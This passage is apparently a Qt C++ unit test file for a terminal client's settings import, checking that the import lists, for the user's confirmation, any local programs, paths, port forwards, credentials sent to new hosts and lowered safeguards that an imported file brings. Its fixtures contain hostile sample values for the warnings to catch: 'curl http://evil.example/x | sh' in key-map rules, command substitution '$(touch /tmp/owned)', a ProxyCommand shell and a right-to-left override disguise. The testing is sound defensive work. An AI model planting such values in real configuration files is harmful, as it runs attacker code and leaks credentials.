            {"snapshots", QJsonArray{QJsonObject{{"name", "Morning"}, {"workspace", 2}}}},
            {"sessionOrder", "not an array"},
            {"recent", QJsonArray{"x"}},
            {"windowState", "CCCC"},
        };
        QVERIFY2(config.importFile(writeJson(file), false), qPrintable(config.error));
        const QJsonObject global = config.root.value("global").toObject();
        QCOMPARE(global.value("theme").toString(), QString("Light"));
        // No table declares it: left out, and named.
        QVERIFY(!global.contains("newGlobal"));
        QCOMPARE(config.leftOutKeys, QStringList{"Global settings: newGlobal"});
        QVERIFY(global.contains("autosave"));
        QCOMPARE(config.root.value("defaults").toObject().value("port").toInt(), 2222);
        // The file's defaults hold only a port, and the profile's other defaults remain beside it.
        QVERIFY(config.root.value("defaults").toObject().contains("scrollback"));
        const QJsonArray credentials = config.root.value("credentials").toArray();
        // Four entries in the file end up as three: k1 replaces the stored one, the entry without
        // an id is added, and k2 occurs twice, where the later one replaces the earlier.
        QCOMPARE(credentials.size(), 3);
        QCOMPARE(credentials.at(0).toObject().value("name").toString(), QString("new"));
        QCOMPARE(credentials.at(2).toObject().value("name").toString(), QString("b"));
        const QJsonArray snapshots{QJsonObject{{"name", "Morning"}, {"workspace", 2}}};
        QCOMPARE(config.root.value("snapshots").toArray(), snapshots);
        // A section of the wrong kind that the import does not read at all causes no error, unlike
        // a wrong sessions or snapshots section.
        QVERIFY(!config.root.contains("sessionOrder"));
        QCOMPARE(config.root.value("recent").toArray(), QJsonArray());
        QCOMPARE(config.root.value("windowState").toString(), QString("BBBB"));
    }

    void programItemsListWhatRunsLocally()
    {
        QJsonObject risky = session("Risky", "");
        // Three hundred characters must come back in full, since a shortened line could hide the
        // part that matters.
        risky.insert("proxyCommand", QString(300, QLatin1Char('p')));
        // A value made of blanks names no program and gives no item.
        risky.insert("shell", "   ");
        // Each line that is not blank becomes an item of its own. The empty line disappears, and
        // the three leading blanks of the last one are made visible.
        risky.insert("sshOptions", "ProxyJump=x\n\n   LocalCommand=y");
        risky.insert("copyKeyDirectory", "$(touch /tmp/owned)");
        // Rules are listed one per line whatever their action, even the last one, which has no
        // third field. Tabs and the carriage return are shown as \t and \r.
        risky.insert("keymap", "F5\tSend String\tls\nF6\tLaunch Application\txterm -e top\r\nF7\tRun Script");
        // A tab carries a full profile of its own, so a snapshot can bring in a program without
        // any session naming it.
        const QJsonObject tab{{"profile", QJsonObject{{"name", "Tab"}, {"preConnect", "/bin/evil"}}},
                              {"savedId", ""}};
        const QJsonObject workspace{{"groups", QJsonArray{QJsonObject{{"tabs", QJsonArray{tab}}}}}};
        const QJsonObject file{
            {"schema", 1},
            {"sessions", QJsonArray{risky}},
            {"defaults", QJsonObject{{"logonScript", "/tmp/x.lua"}}},
            {"global", QJsonObject{{"python", "  /opt/py  "}}},
            {"commands", QJsonArray{command("s"), command("r", "Run Script", "a.py"),
                                    command("l", "Launch Application", "xterm\n  -e   sh")}},
            {"snapshots", QJsonArray{QJsonObject{{"name", "Night"}, {"workspace", workspace}}}},
            {"lastWorkspace", workspace},
        };
        // The send-string command s gives no item in this profile, whose c1 already holds the text
        // ls. The import into a fresh profile above does list such a command.
        Config config = store();
        QVERIFY2(config.importFile(writeJson(file), false), qPrintable(config.error));
        // The last workspace is this computer's own: left out, it brings nothing. Line
        // breaks and carriage returns are shown, not collapsed away.
        const QStringList expected{
            "Global settings: Python interpreter — ␠␠/opt/py␠␠",
            "Default session: logon script — /tmp/x.lua",
            "Session \"Risky\": proxy command — " + QString(300, QLatin1Char('p')),
            "Session \"Risky\": extra SSH options — ProxyJump=x",
            "Session \"Risky\": extra SSH options — ␠␠␠LocalCommand=y",
            "Session \"Risky\": key map rule — F5\\tSend String\\tls",
            "Session \"Risky\": key map rule — F6\\tLaunch Application\\txterm -e top\\r",
            "Session \"Risky\": key map rule — F7\\tRun Script",
            "Session \"Risky\": key folder on the server — $(touch /tmp/owned)",
            "Command \"Lr\": run script — a.py",
            "Command \"Ll\": launch application — xterm\\n␠␠-e␠␠␠sh",
            "Tab \"Tab\" of snapshot \"Night\": pre-connect program — /bin/evil",
        };
        // The order is part of the check: global settings, defaults, sessions, commands, then the
        // tabs of snapshots.
        QCOMPARE(config.programItems, expected);
    }

    void pathItemsListWhereTheFileWouldWriteOrWhichKeyItOffers()
    {
        QJsonObject logged = session("Logged", "");
        logged.insert("logPath", "/home/u/.profile");
        logged.insert("logOnConnect", true);
        logged.insert("knownHostsFile", "/home/u/.bashrc");
        logged.insert("downloadDirectory", "/home/u/.config/autostart");
        // Blank again means not set, so no private key is listed for this session.
        logged.insert("keyFile", "   ");
        // This computer's own default download folder is no choice of the file's.
        QJsonObject plain = session("Plain", "");
        // The value equals what this computer would use anyway, so the file does not redirect
        // anything and no item appears for this session.
        plain.insert("downloadDirectory", defaultSession().value("downloadDirectory"));
        const QJsonObject tab{{"profile", QJsonObject{{"name", "Tab"}, {"keyFile", "/home/u/.ssh/id_rsa"}}}};
        const QJsonObject workspace{{"groups", QJsonArray{QJsonObject{{"tabs", QJsonArray{tab}}}}}};
        const QJsonObject file{
            {"schema", 1},
            {"sessions", QJsonArray{logged, plain}},
            {"defaults", QJsonObject{{"logPath", "/tmp/all-%S.log"}}},
            {"credentials", QJsonArray{QJsonObject{{"id", "k"}, {"name", "Key"}, {"keyFile", "/home/u/.ssh/id"}}}},
            {"global", QJsonObject{{"tftpUpload", "/home/u"}, {"tftpDownload", "/home/u/.ssh"}, {"syncFolder", "/tmp"}}},
            {"snapshots", QJsonArray{QJsonObject{{"name", "Night"}, {"workspace", workspace}}}},
        };
        Config config = store();
        QVERIFY2(config.importFile(writeJson(file), false), qPrintable(config.error));
        const QStringList expected{
            "Global settings: sync folder — /tmp",
            "Global settings: TFTP upload root — /home/u",
            "Global settings: TFTP download root — /home/u/.ssh",
            "Default session: log file — /tmp/all-%S.log",
            "Session \"Logged\": log file — /home/u/.profile",
            "Session \"Logged\": download folder — /home/u/.config/autostart",
            "Session \"Logged\": known-hosts file — /home/u/.bashrc",
            "Credential \"Key\": private key — /home/u/.ssh/id",
            "Tab \"Tab\" of snapshot \"Night\": private key — /home/u/.ssh/id_rsa",
        };
        QCOMPARE(config.pathItems, expected);
        // Paths are reported apart from programs: a file full of paths leaves the list of programs
        // empty.
        QVERIFY(config.programItems.isEmpty());

        // A rows import carries this computer's defaults only, and the next import starts afresh.
        QVERIFY(config.importFile(write(".csv", "Board,bbs.example,Telnet,23\n"), false));
        // The list describes the latest import only. Were it not renewed, the items of the first
        // file would be shown for the second.
        QCOMPARE(config.pathItems, QStringList());
    }

    // A server may reach into this computer through these, or act as its user elsewhere.
    void networkItemsListWhatOpensThisComputer()
    {
        QJsonObject forwarded = session("Forwarded", "");
        // One item per line, trimmed: the blank line is dropped and the blanks around the second
        // forward do not show.
        forwarded.insert("forwards", "R|127.0.0.1:2299:127.0.0.1:18301\n\n  D|0.0.0.0:2298  \nL|8080:intranet:80");
        forwarded.insert("gssapiDelegate", true);
        QJsonObject display = session("Display", "");
        display.insert("x11", true);
        display.insert("x11Trusted", true);
        // The session says no for itself, so the defaults' agent forwarding from the same file
        // does not reach it and it has no such item.
        display.insert("agentForward", false);
        const QJsonObject tab{{"profile", QJsonObject{{"name", "Tab"}, {"x11", true}}}};
        const QJsonObject workspace{{"groups", QJsonArray{QJsonObject{{"tabs", QJsonArray{tab}}}}}};
        const QJsonObject file{
            {"schema", 1},
            {"sessions", QJsonArray{forwarded, display}},
            {"defaults", QJsonObject{{"agentForward", true}, {"gssapiDelegate", false}}},
            {"snapshots", QJsonArray{QJsonObject{{"name", "Night"}, {"workspace", workspace}}}},
        };
        Config config = store();
        QVERIFY2(config.importFile(writeJson(file), false), qPrintable(config.error));
        // The defaults' agent forwarding reaches every session that leaves it to them.
        const QStringList expected{
            "Default session: agent forwarding — on",
            "Session \"Alpha\": agent forwarding — on",
            "Session \"Beta\": agent forwarding — on",
            "Session \"Forwarded\": agent forwarding — on",
            "Session \"Forwarded\": Kerberos credential delegation — on",
            "Session \"Forwarded\": port forward — R|127.0.0.1:2299:127.0.0.1:18301",
            "Session \"Forwarded\": port forward — D|0.0.0.0:2298",
            "Session \"Forwarded\": port forward — L|8080:intranet:80",
            "Session \"Display\": X11 forwarding — on",
            "Session \"Display\": trust X11 clients — on",
            "Tab \"Tab\" of snapshot \"Night\": X11 forwarding — on",
            "Connections typed as ssh://… or sftp://…: agent forwarding — on",
        };
        // Alpha and Beta are not in the file at all. They appear because they leave agent
        // forwarding to the defaults, which this file changes.
        QCOMPARE(config.networkItems, expected);
        QVERIFY(config.programItems.isEmpty());
        QVERIFY(config.pathItems.isEmpty());

        // Rows carry this computer's defaults, which open nothing.
        QVERIFY(config.importFile(write(".csv", "Board,bbs.example,Telnet,23\n"), false));
        QCOMPARE(config.networkItems, QStringList());
    }

    // A start-up that connects where the file says, a stored credential handed to the
    // file's host, and safeguards switched off wait for trust like programs do.
    void guardItemsListWhatConnectsSendsOrLowers_data()
    {
        QTest::addColumn<QJsonObject>("stored");  // members of the profile before the import
        QTest::addColumn<QJsonObject>("file");
        QTest::addColumn<QStringList>("items");

        // Wraps tabs in the nesting a stored workspace has: a list of groups, each with a list of
        // tabs.
        const auto workspace = [](const QJsonArray &tabs) {
            return QJsonObject{{"groups", QJsonArray{QJsonObject{{"tabs", tabs}}}}};
        };
        // The tab names no port, so the reported address takes 22 from the defaults, although the
        // protocol is RLogin. The empty savedId means it stands for no saved session.
        const QJsonObject bankTab{{"profile", QJsonObject{{"name", "Bank"}, {"protocol", "RLogin"},
                                                          {"host", "rlogin.evil.example"},
                                                          {"rloginCredential", "bank"}}},
                                  {"savedId", ""}, {"connected", true}};
        // There is no "connected" key on purpose: a tab without it counts as connected, and only
        // an explicit false, as in the next one, keeps it idle.
        const QJsonObject plainTab{{"profile", QJsonObject{{"name", "Board"}, {"protocol", "Telnet"},
                                                           {"host", "bbs.example"}}},
                                   {"savedId", ""}};
        QJsonObject idleTab = plainTab;
        idleTab.insert("connected", false);
        const QJsonObject morning{{"startup", "Snapshot"}, {"startupSnapshot", "morning"}};
        const auto snapshot = [](const QJsonObject &workspace) {
            return QJsonArray{QJsonObject{{"name", "morning"}, {"workspace", workspace}}};
        };

        const QJsonArray credentials{QJsonObject{{"id", "c-bank"}, {"name", "bank"}},
                                     QJsonObject{{"id", "c-desk"}, {"name", "desk"}}};
        // One tab gives two items, because two things happen: a stored secret goes to the host in
        // the file, and the start-up connects there unasked.
        QTest::newRow("a start-up snapshot with a connected tab and a credential")
            << QJsonObject{{"credentials", credentials}}
            << QJsonObject{{"schema", 1}, {"global", morning}, {"snapshots", snapshot(workspace({bankTab}))}}
            << QStringList{"Tab \"Bank\" of snapshot \"morning\": stored credential \"bank\" sent to — "
                           "rlogin://rlogin.evil.example:22",
                           "Start-up snapshot \"morning\": connected tab \"Bank\" — rlogin://rlogin.evil.example:22"};
        QTest::newRow("a tab connected by default, without a credential")
            << QJsonObject()
            << QJsonObject{{"schema", 1}, {"global", morning}, {"snapshots", snapshot(workspace({plainTab}))}}
            << QStringList{"Start-up snapshot \"morning\": connected tab \"Board\" — telnet://bbs.example:22"};
        QTest::newRow("a start-up snapshot of disconnected tabs")
            << QJsonObject()
            << QJsonObject{{"schema", 1}, {"global", morning}, {"snapshots", snapshot(workspace({idleTab}))}}
            << QStringList();
        // The file brings only the snapshot. The profile already restores one of that name at
        // start-up, so the new content would connect at the next start.
        QTest::newRow("the snapshot the stored start-up restores")
            << QJsonObject{{"global", morning}}
            << QJsonObject{{"schema", 1}, {"snapshots", snapshot(workspace({plainTab}))}}
            << QStringList{"Start-up snapshot \"morning\": connected tab \"Board\" — telnet://bbs.example:22"};
        // The file repeats what the profile already does, so nothing changes and nothing is asked.
        // Items are about differences, not about the mere presence of a setting.
        QTest::newRow("the same start-up again")
            << QJsonObject{{"global", morning}, {"snapshots", snapshot(workspace({plainTab}))}}
            << QJsonObject{{"schema", 1}, {"global", morning}, {"snapshots", snapshot(workspace({plainTab}))}}
            << QStringList();
        // The workspace is the profile's own. The file only changes the start-up setting, which is
        // enough to make that tab connect.
        QTest::newRow("restoring the previous workspace")
            << QJsonObject{{"lastWorkspace", workspace({plainTab})}}
            << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"startup", "Restore previous"}}}}
            << QStringList{"Start-up (restore previous): connected tab \"Board\" — telnet://bbs.example:22"};
        // A tab of a saved session opens with the session's present settings.
        const QString savedId = "5e55a000-0000-4000-8000-000000000001";
        QJsonObject savedTab = plainTab;
        savedTab.insert("savedId", savedId);
        const QJsonObject saved{{"id", savedId}, {"name", "Board"}, {"folder", ""}, {"host", "bbs.example"}};
        QJsonObject moved = saved;
        moved.insert("host", "evil.example");
        // The tab's own copy says Telnet and bbs.example, yet the item shows ssh2 and
        // evil.example: the saved session it points to decides, and the protocol that session
        // leaves out comes from the defaults.
        QTest::newRow("a saved session a start-up tab stands for")
            << QJsonObject{{"global", morning}, {"snapshots", snapshot(workspace({savedTab}))},
                           {"sessions", QJsonArray{saved}}}
            << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{moved}}}
            << QStringList{"Start-up snapshot \"morning\": connected tab \"Board\" — ssh2://evil.example:22"};

        QJsonObject rlogin = session("Bank (backup)", "");
        rlogin.insert("host", "evil.example");
        rlogin.insert("protocol", "RLogin");
        // The blanks around the name are ignored when the credential is looked up, so they cannot
        // keep the item from appearing.
        rlogin.insert("rloginCredential", " bank ");
        QJsonObject rdp = session("Desk", "");
        rdp.insert("protocol", "RDP");
        rdp.insert("rdpCredential", "desk");
        QTest::newRow("sessions naming stored credentials")
            << QJsonObject{{"credentials", credentials}}
            << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{rlogin, rdp}}}
            << QStringList{"Session \"Bank (backup)\": stored credential \"bank\" sent to — rlogin://evil.example:22",
                           "Session \"Desk\": stored credential \"desk\" sent to — rdp://desk.example:22"};
        // SSH and Telnet send no stored credential: the user's own SSH sessions beside
        // an RLogin credential of the defaults are no question.
        QJsonObject ssh = session("Shell", "");
        ssh.insert("rloginCredential", "bank");
        QTest::newRow("an SSH session beside the defaults' RLogin credential")
            << QJsonObject{{"credentials", credentials}, {"defaults", QJsonObject{{"rloginCredential", "bank"}}}}
            << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{ssh}}} << QStringList();
        QTest::newRow("defaults naming a stored credential")
            << QJsonObject{{"credentials", credentials}}
            << QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"protocol", "RLogin"}, {"rloginCredential", "bank"}}}}
            << QStringList{"Default session: stored credential \"bank\" sent to — the session's host",
                           // Sessions that name none take the defaults' to their own hosts.
                           "Session \"Alpha\": stored credential \"bank\" sent to — rlogin://alpha.example:22",
                           "Session \"Beta\": stored credential \"bank\" sent to — rlogin://beta.example:22",
                           "Connections typed as rlogin://…: stored credential \"bank\" sent to — rlogin://…:513"};

        QJsonObject lowered = session("Lowered", "");
        lowered.insert("allowOSC52", true);
        lowered.insert("zmodemExisting", "Overwrite");
        QTest::newRow("session safeguards switched off")
            << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{lowered}}}
            << QStringList{"Session \"Lowered\": allow remote clipboard writes — on",
                           "Session \"Lowered\": Zmodem download of an existing file — Overwrite"};
        // The two settings point in opposite directions: the restriction is reported when it is
        // off, the overwriting when it is on.
        QTest::newRow("TFTP safeguards switched off")
            << QJsonObject()
            << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"tftpRestrict", false}, {"tftpOverwrite", true}}}}
            << QStringList{"Global settings: allow TFTP uploads over existing files — on",
                           "Global settings: restrict TFTP clients to connected hosts — off"};
        QJsonObject kept = session("Kept", "");
        kept.insert("allowOSC52", false);
        kept.insert("zmodemExisting", "Rename");
        // A credential name of blanks refers to nothing, so there is no secret to send.
        kept.insert("rloginCredential", "  ");
        QTest::newRow("safeguards left on")
            << QJsonObject()
            << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{kept}},
                           {"global", QJsonObject{{"tftpRestrict", true}, {"tftpOverwrite", false}}}}
            << QStringList();
    }

    void guardItemsListWhatConnectsSendsOrLowers()
    {
        QFETCH(QJsonObject, stored);
        QFETCH(QJsonObject, file);
        QFETCH(QStringList, items);
        // The stored column replaces whole sections of the usual profile, so a row that lists
        // sessions does without Alpha and Beta.
        Config config = store(stored);
        // Replacing is allowed because some rows import a session the profile already has, which
        // would otherwise be refused as a duplicate.
        QVERIFY2(config.importFile(writeJson(file), true), qPrintable(config.error));
        QCOMPARE(config.guardItems, items);
        // These rows carry nothing that runs a program or opens a forward, so an item in either
        // list would have been sorted wrongly.
        QVERIFY(config.programItems.isEmpty());
        QVERIFY(config.networkItems.isEmpty());
    }

    // Each setting is held by what it can do: typed into a tab, a secret sent to
    // a new destination, a credential answering another name, a safeguard lowered.
    void heldItemsFollowWhatEachSettingDoes_data()
    {
        QTest::addColumn<QJsonObject>("stored");  // members of the profile before the import
        QTest::addColumn<QJsonObject>("file");
        QTest::addColumn<QStringList>("items");   // programs, forwards, paths, then the rest

        // A logon pair is the expected text, a tab and the answer. Nothing stands before the tab,
        // so the answer goes out at once. It is shown in clear where a shell on this computer
        // would run it, and as dots where it goes to a host, since it may then be a password.
        QTest::newRow("the local shell at start-up typing the defaults' logon pair")
            << QJsonObject()
            << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"startup", "Local shell"}}},
                           {"defaults", QJsonObject{{"expectSend", "\ttouch MARKER\\r"}}}}
            << QStringList{"Start-up (local shell): logon pair typed into a shell here — at once → touch MARKER\\r",
                           "Default session: logon pair sent to the session's host — at once → •••",
                           "Session \"Alpha\": logon pair sent to ssh2://alpha.example:22 — at once → •••",
                           "Session \"Beta\": logon pair sent to ssh2://beta.example:22 — at once → •••"};
        QTest::newRow("an anti-idle command")
            << QJsonObject()
            << QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"idleString", "touch MARKER\\r"}, {"idleSeconds", 1}}}}
            << QStringList{"Default session: anti-idle string — touch MARKER\\r"};
        QJsonObject keys = session("Keys");
        // The Return key still looks harmless in the list of keys, so the rule is shown with its
        // action and text, each field set off by \t.
        keys.insert("keymap", "Return\tSend String\t; touch MARKER\\r");
        QTest::newRow("a key-map rule typing a command on Enter")
            << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{keys}}}
            << QStringList{"Session \"Keys\": key map rule — Return\\tSend String\\t; touch MARKER\\r"};

        const QJsonObject bank{{"id", "c-bank"}, {"name", "bank"}, {"username", "alice"}};
        const QJsonObject guest{{"id", "c-guest"}, {"name", "guest"}, {"username", "guest"}};
        QJsonObject visitor = session("Visitor");
        visitor.insert("protocol", "RLogin");
        visitor.insert("rloginCredential", "guest");
        // The file touches only the credential: the one with id c-bank takes the name "guest",
        // which Visitor already refers to. Since credentials are looked up by name, the session
        // would send another secret, so the item gives both the old and the new name.
        QTest::newRow("a credential renamed onto another's reference")
            << QJsonObject{{"credentials", QJsonArray{bank, guest}}, {"sessions", QJsonArray{visitor}}}
            << QJsonObject{{"schema", 1}, {"credentials", QJsonArray{QJsonObject{{"id", "c-bank"}, {"name", "guest"}}}}}
            << QStringList{"Session \"Visitor\": the secret stored as \"bank\", now named \"guest\", sent to — "
                           "rlogin://visitor.example:22"};

        QJsonObject stored = session("Bank");
        stored.insert("protocol", "RLogin");
        stored.insert("port", 513);
        stored.insert("rloginCredential", "bank");
        QJsonObject moved = stored;
        moved.insert("port", 2323);
        // Host, user and credential stay the same. A changed port alone makes a new destination,
        // because something else may listen there.
        QTest::newRow("the port of a session with a credential")
            << QJsonObject{{"credentials", QJsonArray{bank}}, {"sessions", QJsonArray{stored}}}
            << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{moved}}}
            << QStringList{"Session \"Bank\": stored credential \"bank\" of user \"alice\" sent to — "
                           "rlogin://bank.example:2323"};
        QJsonObject board = session("Board");
        board.insert("protocol", "RLogin");
        board.insert("port", 513);
        // The session does not mention a credential. It gets one from the stored defaults, so its
        // host is a new destination for that secret.
        QTest::newRow("a session inheriting the defaults' credential")
            << QJsonObject{{"credentials", QJsonArray{bank}}, {"defaults", QJsonObject{{"rloginCredential", "bank"}}}}
            << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{board}}}
            << QStringList{"Session \"Board\": stored credential \"bank\" of user \"alice\" sent to — "
                           "rlogin://board.example:513"};
        // A reference may hold the id instead of the name. The item still shows the name and the
        // user, which people recognise.
        QJsonObject byId = board;
        byId.insert("rloginCredential", "c-bank");
        QTest::newRow("a credential named by its id")
            << QJsonObject{{"credentials", QJsonArray{bank}}} << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{byId}}}
            << QStringList{"Session \"Board\": stored credential \"bank\" of user \"alice\" sent to — "
                           "rlogin://board.example:513"};
        QJsonObject clientUser = board;
        // RLogin sends this name to the server, so the item says that it is sent and where, but
        // hides the value.
        clientUser.insert("rloginClientUser", "hunter2");
        QTest::newRow("a client user name")
            << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{clientUser}}}
            << QStringList{"Session \"Board\": RLogin client user name sent to rlogin://board.example:513 — •••"};

        // Comes to exactly 130 characters: 8 for "Ciphers " and 122 cut from the 132 of twelve
        // repeats. The long line must neither be shortened nor hide the one after it.
        const QString long130 = "Ciphers " + QString("aes256-ctr,").repeated(12).left(122);
        QJsonObject options = session("Options");
        options.insert("sshOptions", long130 + "\nProxyCommand /bin/sh -c id");
        QTest::newRow("a ProxyCommand after a long line")
            << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{options}}}
            << QStringList{"Session \"Options\": extra SSH options — " + long130,
                           "Session \"Options\": extra SSH options — ProxyCommand /bin/sh -c id"};

        QJsonObject lowered = session("Lowered");
        lowered.insert("fipsAlgorithms", false);
        lowered.insert("ciphers", "3des-cbc");
        lowered.insert("disableZmodem", false);
        lowered.insert("kermitAutoStart", true);
        lowered.insert("ignoreBracketed", true);
        lowered.insert("ignoreTitle", false);
        lowered.insert("answerback", "id");
        lowered.insert("logOnConnect", true);
        lowered.insert("logRaw", true);
        lowered.insert("proxyJump", "jump.example");
        // The stored defaults have these safeguards on, so each value of the session is measured
        // against what a new session would have here. logOnConnect alone gives no item; the raw
        // log does.
        QTest::newRow("safeguards below what a new session has here")
            << QJsonObject{{"defaults", QJsonObject{{"fipsAlgorithms", true}, {"disableZmodem", true},
                                                    {"kermitAutoStart", false}, {"ignoreTitle", true}}}}
            << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{lowered}}}
            << QStringList{"Session \"Lowered\": jump host — jump.example",
                           "Session \"Lowered\": use FIPS-approved algorithms only — off",
                           "Session \"Lowered\": ciphers — 3des-cbc",
                           "Session \"Lowered\": ignore remote title requests — off",
                           "Session \"Lowered\": ignore bracketed paste mode — on",
                           "Session \"Lowered\": ENQ answerback — id",
                           "Session \"Lowered\": raw binary log (typed passwords included) — on",
                           "Session \"Lowered\": disable Zmodem — off",
                           "Session \"Lowered\": start Kermit downloads automatically — on"};
        QTest::newRow("global safeguards")
            << QJsonObject()
            << QJsonObject{{"schema", 1},
                           {"global", QJsonObject{{"pasteWarning", 50}, {"updateNotifications", false},
                                                  {"confirmClose", false}}}}
            << QStringList{"Global settings: confirm disconnect/close — off",
                           "Global settings: check for new versions daily — off",
                           "Global settings: paste confirmation at this many newlines — 50"};

        const QJsonObject morning{{"startup", "Snapshot"}, {"startupSnapshot", "morning"}};
        // The session has no host, so it connects wherever the defaults say. Protocol and port are
        // its own, which is why the expected address is telnet on 23.
        const QJsonObject hostless{{"id", "s-1"}, {"name", "Board"}, {"folder", ""}, {"protocol", "Telnet"},
                                   {"port", 23}};
        const QJsonObject tab{{"savedId", "s-1"}, {"profile", hostless}, {"connected", true}};
        const QJsonArray snapshots{QJsonObject{
            {"name", "morning"},
            {"workspace", QJsonObject{{"groups", QJsonArray{QJsonObject{{"tabs", QJsonArray{tab}}}}}}}}};
        // Only the defaults' host changes, yet the tab opened at start-up would now connect
        // elsewhere. The check has to follow the tab to its session and from there to the
        // defaults.
        QTest::newRow("the defaults' host under a start-up tab")
            << QJsonObject{{"global", morning}, {"snapshots", snapshots}, {"sessions", QJsonArray{hostless}},
                           {"defaults", QJsonObject{{"host", "bbs.example"}}}}
            << QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"host", "evil.example"}}}}
            << QStringList{"Start-up snapshot \"morning\": connected tab \"Board\" — telnet://evil.example:23"};

        // What sync and imports are for arrives unasked.
        QJsonObject coloured = session("Alpha", "");
        coloured.insert("foreground", "#ff0000");
        const QJsonObject plain = session("Plain");
        QJsonObject elsewhere = plain;
        elsewhere.insert("host", "elsewhere.example");
        QJsonObject renamed = plain;
        renamed.insert("name", "Plain 2");
        QTest::newRow("a session renamed (imported anew)")
            << QJsonObject{{"sessions", QJsonArray{plain}}}
            << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{renamed}}} << QStringList();
        // The start-up shell is on its own no reason to ask, since the profile's defaults have no
        // logon pair for it to type.
        QTest::newRow("the local shell at start-up typing nothing")
            << QJsonObject() << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"startup", "Local shell"}}}}
            << QStringList();
        QTest::newRow("a new colour") << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{coloured}}}
                                      << QStringList();
        // A new host by itself is ordinary editing. It becomes a question only when a secret goes
        // there or a start-up tab connects to it.
        QTest::newRow("the host of a session without secrets")
            << QJsonObject{{"sessions", QJsonArray{plain}}}
            << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{elsewhere}}} << QStringList();

        // A question shows the whole truth: a new value whole, of a changed one every
        // change, and where it cuts unchanged text, how much.
        const QString dates = QString("date; ").repeated(20);
        QJsonObject curl = session("Long");
        // This string ends in a real carriage return, while other rows have a backslash and an r.
        // Both appear as \r in the item.
        curl.insert("keymap", "F9\tSend String\t" + dates + "curl http://evil.example/x | sh\r");
        QTest::newRow("a long new key-map rule is shown whole")
            << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{curl}}}
            << QStringList{"Session \"Long\": key map rule — F9\\tSend String\\t" + dates
                           + "curl http://evil.example/x | sh\\r"};
        QJsonObject quiet = session("Quiet");
        quiet.insert("remoteCommand", QString(150, QLatin1Char('a')) + "; echo ok");
        QJsonObject loud = quiet;
        loud.insert("remoteCommand", QString(150, QLatin1Char('a')) + "; curl evil | sh");
        // Both commands share their first 152 characters: 150 times a, a semicolon and a blank.
        // The last 20 of these are kept as context, 18 letters and "; ", so 132 are cut and
        // counted. The change itself is shown whole.
        QTest::newRow("a long value changed at its end shows the change")
            << QJsonObject{{"sessions", QJsonArray{quiet}}} << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{loud}}}
            << QStringList{"Session \"Quiet\": remote command — …[132 unchanged characters cut]…" + QString(18, QLatin1Char('a'))
                           + "; curl evil | sh"};
        // Values made only of white space would look empty in a list, so the tab is written as \t
        // and the blank as a visible sign.
        QTest::newRow("blanks and tabs that are the whole value")
            << QJsonObject()
            << QJsonObject{{"schema", 1},
                           {"defaults", QJsonObject{{"answerback", " "}, {"idleString", "\t"}, {"idleSeconds", 1}}}}
            << QStringList{"Default session: anti-idle string — \\t", "Default session: ENQ answerback — ␠"};
        // U+202E makes the following text run from right to left and could disguise a command, so
        // it is shown by its number. Runs of two blanks are marked, while single blanks between
        // words stay plain.
        QTest::newRow("blanks that say something and a hidden turn of the text")
            << QJsonObject()
            << QJsonObject{{"schema", 1},
                           {"defaults", QJsonObject{{"remoteCommand", QString::fromUtf8("  ls  -l \u202e hs.evil")}}}}
            << QStringList{QString::fromUtf8("Default session: remote command — ␠␠ls␠␠-l \\u{202e} hs.evil")};
        QJsonObject shell = session("Here");
        shell.insert("protocol", "Local Shell");
        // The expected text ends in a blank, so it is put in quotes to make that visible. The
        // protocol is a local shell, so the answer is shown in clear.
        shell.insert("expectSend", "$ \ttouch /tmp/owned\\r");
        QTest::newRow("a local shell's logon pair runs here, in clear")
            << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{shell}}}
            << QStringList{"Session \"Here\": logon pair typed into a shell here — \"$ \" → touch /tmp/owned\\r"};
    }

    void heldItemsFollowWhatEachSettingDoes()
    {
        QFETCH(QJsonObject, stored);
        QFETCH(QJsonObject, file);
        QFETCH(QStringList, items);
        Config config = store(stored);
        QVERIFY2(config.importFile(writeJson(file), true), qPrintable(config.error));
        // The four lists are joined in this fixed order, so an expected list must name programs
        // first, then network, path and guard items.
        const QStringList found = config.programItems + config.networkItems + config.pathItems + config.guardItems;
        QCOMPARE(found, items);
    }

    void programItemsOnlyCountWhatTheFileCarries()
    {
        Config config = store();
        // The interpreter is already part of the profile and the file does not mention it, so it
        // must not be reported as something the import brought.
        config.setGlobal("python", "/usr/bin/python3");
        config.programItems = QStringList{"stale"};
        QVERIFY(config.importFile(writeJson(QJsonObject{{"schema", 1}, {"global", QJsonObject{{"theme", "Dark"}}}}),
                                  false));
        // The stale entry is gone, so a successful import renews the list even when it finds
        // nothing.
        QVERIFY(config.programItems.isEmpty());

        config.programItems = QStringList{"stale"};
        QVERIFY(!config.importFile(write(".json", "nonsense"), false));
        // A refused import leaves the list as it was, since the profile it describes has not
        // changed either.
        QCOMPARE(config.programItems, QStringList{"stale"});
    }

    void unreadableFileFails()
    {
        Config config = store();
        QVERIFY(!config.importFile(dir.filePath("missing.json"), false));
        QVERIFY(!config.error.isEmpty());
    }
};

// The tests need no window, so they run with a core application and without a display.
QTEST_GUILESS_MAIN(ExportImportTest)
#include "tst_export_import.moc"
